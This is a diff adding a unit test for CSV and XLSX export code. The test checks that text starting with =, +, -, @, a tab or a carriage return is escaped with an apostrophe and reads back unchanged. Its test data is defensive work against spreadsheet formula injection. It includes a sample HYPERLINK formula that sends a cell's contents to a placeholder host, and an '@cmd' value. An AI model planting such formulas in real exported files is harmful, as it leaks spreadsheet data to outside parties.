@@ -1,5 +1,6 @@
 #include "TableReader.h"
 #include "TableWriter.h"
+#include "WholeTable.h"
 #include "ZipMaker.h"
 
 #include <QFile>
@@ -95,6 +96,65 @@ private slots:
                        "\"nit_beneficiario\"\r"));
         QCOMPARE(lines[1],
             QByteArray("\"C\",\"0510\",\"Peñalosa, \"\"el Ñandú\"\"\",\"051005\",9001234567\r"));
+    }
+
+    // A text a spreadsheet program would run as a formula goes behind an apostrophe in CSV, but
+    // not a number in a number column; every text reads back from either format as it was.
+    void formulaTextGoesBehindAnApostropheAndReadsBack_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<bool>("numberColumn");
+        QTest::addColumn<QByteArray>("field"); // as the CSV holds it
+        const auto add
+            = [](const char *name, const QString &text, bool number, const QByteArray &field) {
+                  QTest::newRow(name) << text << number << field;
+              };
+        add("a link that sends the sheet away is guarded", "=HYPERLINK(\"http://x/?\"&A1,\"clic\")",
+            false, "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\"");
+        add("a sum is guarded", "+SUM(1+1)", false, "\"'+SUM(1+1)\"");
+        add("a command is guarded", "@cmd", false, "\"'@cmd\"");
+        add("an expression with a minus is guarded", "-2+3", false, "\"'-2+3\"");
+        add("a tab first is guarded", "\tx", false, "\"'\tx\"");
+        add("a carriage return first is guarded", "\r=x", false, "\"'\r=x\"");
+        add("a negative number in a text column is guarded", "-2.50", false, "\"'-2.50\"");
+        add("a negative amount in a number column stays as it is", "-2.50", true, "\"-2.50\"");
+        add("a signed amount in a number column stays as it is", "+7", true, "\"+7\"");
+        add("an expression in a number column is guarded", "-2+3", true, "\"'-2+3\"");
+        add("an apostrophe before a formula gets another", "'=x", false, "\"''=x\"");
+        add("two apostrophes before a formula get a third", "''+1", false, "\"'''+1\"");
+        add("an apostrophe before plain text stays alone", "'hola", false, "\"'hola\"");
+        add("an apostrophe alone stays alone", "'", false, "\"'\"");
+        add("a formula character past the first is text", "a=b", false, "\"a=b\"");
+    }
+
+    void formulaTextGoesBehindAnApostropheAndReadsBack()
+    {
+        QFETCH(QString, text);
+        QFETCH(bool, numberColumn);
+        QFETCH(QByteArray, field);
+        for (const TableFormat format : { TableFormat::Csv, TableFormat::Xlsx }) {
+            const QString path = m_folder.filePath(
+                format == TableFormat::Csv ? QStringLiteral("f.csv") : QStringLiteral("f.xlsx"));
+            QString error;
+            auto writer = TableWriter::create(format, path, error);
+            QVERIFY2(writer, qPrintable(error));
+            writer->setNumberColumns({ 1 });
+            QVERIFY(writer->writeHeader({ "tipo", "valor", "observaciones" }, error));
+            const QVariantList cells
+                = numberColumn ? QVariantList { "C", text, "x" } : QVariantList { "C", "1", text };
+            QVERIFY(writer->writeRow(cells, error));
+            QVERIFY2(writer->finish(error), qPrintable(error));
+
+            if (format == TableFormat::Csv)
+                QCOMPARE(contents(path),
+                    "\xEF\xBB\xBF\"tipo\",\"valor\",\"observaciones\"\r\n\"C\","
+                        + (numberColumn ? field + ",\"x\"" : "\"1\"," + field) + "\r\n");
+            const WholeTable table = readWholeTable(path);
+            QVERIFY2(table.ok, qPrintable(table.error.message));
+            QCOMPARE(table.cells(),
+                QList<QStringList>({ numberColumn ? QStringList { "C", text, "x" }
+                                                  : QStringList { "C", "1", text } }));
+        }
     }
 
     void workbookHeaderIsBoldAndFrozenAndCodesAreText()
